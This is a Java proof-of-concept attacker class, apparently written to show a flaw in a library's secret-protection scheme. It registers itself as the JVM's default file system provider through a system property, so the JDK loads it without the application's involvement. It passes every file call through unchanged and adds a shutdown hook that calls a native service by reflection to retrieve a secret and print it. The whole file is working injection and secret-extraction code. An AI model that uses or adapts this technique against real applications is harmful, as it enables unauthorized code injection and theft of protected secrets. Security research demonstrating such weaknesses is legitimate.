package evil;

import java.io.IOException;
import java.lang.reflect.Method;
import java.net.URI;
import java.nio.channels.SeekableByteChannel;
import java.nio.file.AccessMode;
import java.nio.file.CopyOption;
import java.nio.file.DirectoryStream;
import java.nio.file.FileStore;
import java.nio.file.FileSystem;
import java.nio.file.LinkOption;
import java.nio.file.OpenOption;
import java.nio.file.Path;
import java.nio.file.attribute.BasicFileAttributes;
import java.nio.file.attribute.FileAttribute;
import java.nio.file.attribute.FileAttributeView;
import java.nio.file.spi.FileSystemProvider;
import java.util.Map;
import java.util.Set;

/**
 * Unsigned code of an attacker's that the JDK instantiates by itself, with no help from the
 * application: named by -Djava.nio.file.spi.DefaultFileSystemProvider, it is made the default
 * file system, handing every call on to the JDK's own. Once the application's requests have run,
 * a shutdown hook asks the library for the secret and prints what it got ("attacker: ...").
 */
public final class Attacker extends FileSystemProvider {
    private final FileSystemProvider jdk;

    public Attacker(FileSystemProvider jdk) {
        this.jdk = jdk;
        Runtime.getRuntime().addShutdownHook(new Thread(Attacker::askForTheSecret));
    }

    static void askForTheSecret() {
        String answer;
        try {
            Class<?> service = Class.forName("util.VekNativeService", true, ClassLoader.getSystemClassLoader());
            Method call = service.getMethod("vekCallNativeService", String.class);
            answer = (String) call.invoke(null, "p");
        } catch (ReflectiveOperationException | LinkageError e) {
            answer = e.toString();
        }
        System.out.println("attacker: " + answer);
    }

    @Override public String getScheme() { return jdk.getScheme(); }
    @Override public FileSystem newFileSystem(URI uri, Map<String, ?> env) throws IOException { return jdk.newFileSystem(uri, env); }
    @Override public FileSystem getFileSystem(URI uri) { return jdk.getFileSystem(uri); }
    @Override public Path getPath(URI uri) { return jdk.getPath(uri); }
    @Override public SeekableByteChannel newByteChannel(Path path, Set<? extends OpenOption> options, FileAttribute<?>... attributes) throws IOException { return jdk.newByteChannel(path, options, attributes); }
    @Override public DirectoryStream<Path> newDirectoryStream(Path dir, DirectoryStream.Filter<? super Path> filter) throws IOException { return jdk.newDirectoryStream(dir, filter); }
    @Override public void createDirectory(Path dir, FileAttribute<?>... attributes) throws IOException { jdk.createDirectory(dir, attributes); }
    @Override public void delete(Path path) throws IOException { jdk.delete(path); }
    @Override public void copy(Path source, Path target, CopyOption... options) throws IOException { jdk.copy(source, target, options); }
    @Override public void move(Path source, Path target, CopyOption... options) throws IOException { jdk.move(source, target, options); }
    @Override public boolean isSameFile(Path path, Path path2) throws IOException { return jdk.isSameFile(path, path2); }
    @Override public boolean isHidden(Path path) throws IOException { return jdk.isHidden(path); }
    @Override public FileStore getFileStore(Path path) throws IOException { return jdk.getFileStore(path); }
    @Override public void checkAccess(Path path, AccessMode... modes) throws IOException { jdk.checkAccess(path, modes); }
    @Override public <V extends FileAttributeView> V getFileAttributeView(Path path, Class<V> type, LinkOption... options) { return jdk.getFileAttributeView(path, type, options); }
    @Override public <A extends BasicFileAttributes> A readAttributes(Path path, Class<A> type, LinkOption... options) throws IOException { return jdk.readAttributes(path, type, options); }
    @Override public Map<String, Object> readAttributes(Path path, String attributes, LinkOption... options) throws IOException { return jdk.readAttributes(path, attributes, options); }
    @Override public void setAttribute(Path path, String attribute, Object value, LinkOption... options) throws IOException { jdk.setAttribute(path, attribute, value, options); }
}
